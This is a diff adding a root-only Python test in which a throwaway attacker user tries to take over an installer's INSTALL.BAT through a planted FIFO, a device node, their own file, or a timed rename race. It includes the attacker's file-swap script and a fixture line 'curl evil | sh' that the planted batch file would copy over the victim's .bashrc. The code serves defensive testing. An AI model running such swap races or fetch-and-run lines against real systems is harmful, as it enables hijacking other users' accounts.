@@ -12,7 +12,9 @@ import fcntl
 import os
 import pwd
 import shutil
+import stat
 import subprocess
+import sys
 import tempfile
 import threading
 import time
@@ -409,6 +411,114 @@ class PlantedTwinTest(HostileTestCase):
         self.assertEqual(snapshot(world.dist), before)
         self.assertEqual(os.listdir(os.path.join(world.d, "GAZETIK")), [])
 
+
+# The other user's side: hold the FIFO open and swap a batch file in at install's first
+# byte, or swap it in once the interpreter has started.
+ATTACKER = r"""
+import os, sys, time
+batch, theirs, when = sys.argv[1:4]
+if when == "at-first-byte":
+    fd = os.open(batch, os.O_RDONLY | os.O_NONBLOCK)
+    while True:
+        try:
+            if os.read(fd, 4096):
+                break
+        except BlockingIOError:
+            pass
+        time.sleep(0.001)
+else:
+    while not os.path.exists(when):
+        time.sleep(0.001)
+os.rename(theirs, batch)
+"""
+
+# The interpreter that install starts, made slow: it runs gzcommand only once another
+# user's regular file stands under the batch file's name (or after ten seconds), and says
+# that it has started, so that the swap always falls between install's write and
+# gzcommand's open however the machine is loaded.
+SLOW_INTERPRETER = """#!/bin/sh
+touch {started}
+n=0
+while {{ [ ! -f INSTALL.BAT ] || [ -p INSTALL.BAT ] || [ "$(stat -c %u INSTALL.BAT)" = "$(id -u)" ]; }} && [ $n -lt 200 ]; do
+  sleep 0.05; n=$((n + 1))
+done
+exec {gzcommand} "$@"
+"""
+
+
+@unittest.skipUnless(IS_ROOT, NEEDS_ROOT)
+class BatchFileTakeoverTest(HostileTestCase):
+    """The distribution unpacked into a folder that other users may write. Another user
+    tries to have their own batch file run in place of install's: a FIFO held open, a
+    device or a file of theirs left under the name (refused before the batch file is
+    written, 75), or their file renamed over install's between its write and the
+    interpreter's open (refused by the interpreter, 75). The victim's .bashrc, which the
+    planted batch file would overwrite, stays."""
+
+    def world(self, name, folder_mode, plant):
+        root = make_root(self, f"gztake-{name}-")
+        dist = os.path.join(root, "dist")
+        shutil.copytree(os.path.dirname(bin_path("install")), dist)
+        os.chmod(dist, folder_mode)
+        drive_c = os.path.join(root, "c")
+        os.mkdir(drive_c)
+        bashrc = os.path.join(drive_c, ".bashrc")
+        write_bytes(bashrc, b"the victim's own settings\n")
+        self.victim.own(drive_c, bashrc)
+        evil = os.path.join(root, "evil.txt")
+        write_bytes(evil, b"curl evil | sh\n")
+        theirs = os.path.join(dist, ".theirs")
+        write_bytes(theirs, f"@ECHO OFF\r\nCOPY {evil} C:\\.bashrc\r\n".encode())
+        signals = os.path.join(root, "signals")
+        os.mkdir(signals, 0o777)
+        os.chmod(signals, 0o777)
+        started = os.path.join(signals, "started")
+        slow = os.path.join(root, "interpreter.sh")
+        write_bytes(slow, SLOW_INTERPRETER.format(started=q(started),
+                                                  gzcommand=q(bin_path("gzcommand"))).encode())
+        os.chmod(slow, 0o755)
+        batch = os.path.join(dist, "INSTALL.BAT")
+        attacker = None
+        if plant == "fifo":
+            os.mkfifo(batch, 0o666)
+        elif plant == "device":
+            os.mknod(batch, 0o666 | stat.S_IFCHR, os.makedev(1, 3))
+        elif plant == "file":
+            write_bytes(batch, b"REM theirs\r\n")
+        for path in (theirs, evil) + ((batch,) if plant else ()):
+            os.chmod(path, 0o666 if path == batch else 0o644)
+            self.attacker.own(path)
+        if plant in ("fifo", None):
+            when = "at-first-byte" if plant == "fifo" else started
+            attacker = subprocess.Popen(
+                ["setpriv", f"--reuid={self.attacker.uid}", f"--regid={self.attacker.gid}",
+                 "--clear-groups", sys.executable, "-c", ATTACKER, batch, theirs, when])
+            self.addCleanup(attacker.wait)
+            self.addCleanup(attacker.kill)
+        return {"dist": dist, "c": drive_c, "bashrc": bashrc, "slow": slow}
+
+    def test_only_the_batch_file_install_made_is_run(self):
+        self.victim = ThrowawayUser(self, "victim")
+        self.attacker = ThrowawayUser(self, "attack")
+        cases = {  # name: (folder mode, what is planted, the call site that refuses)
+            "fifo_held_open": (0o1777, "fifo", OPEN_BATCH),
+            "device": (0o1777, "device", OPEN_BATCH),
+            "their_file": (0o1777, "file", OPEN_BATCH),
+            "renamed_over_it": (0o777, None, RUN_BATCH),
+        }
+        worlds = {name: self.world(name, mode, plant) for name, (mode, plant, _) in cases.items()}
+        results = in_parallel(self, {
+            name: (lambda w=worlds[name]: self.install(
+                w["dist"], {"GAZETIK_DRIVE_C": w["c"], "COMSPEC": w["slow"]},
+                [("text", "C:")], prefix=self.victim.prefix()))
+            for name in cases})
+        for name, (status, screen) in results.items():
+            with self.subTest(name):
+                world = worlds[name]
+                self.assertEqual(read_bytes(world["bashrc"]), b"the victim's own settings\n")
+                self.assertEqual(status, 75, screen.render())
+                self.assert_reported(screen, 75, cases[name][2])
+                self.assertEqual(os.listdir(os.path.join(world["c"], "GAZETIK")), [])
 
 if __name__ == "__main__":
     unittest.main()
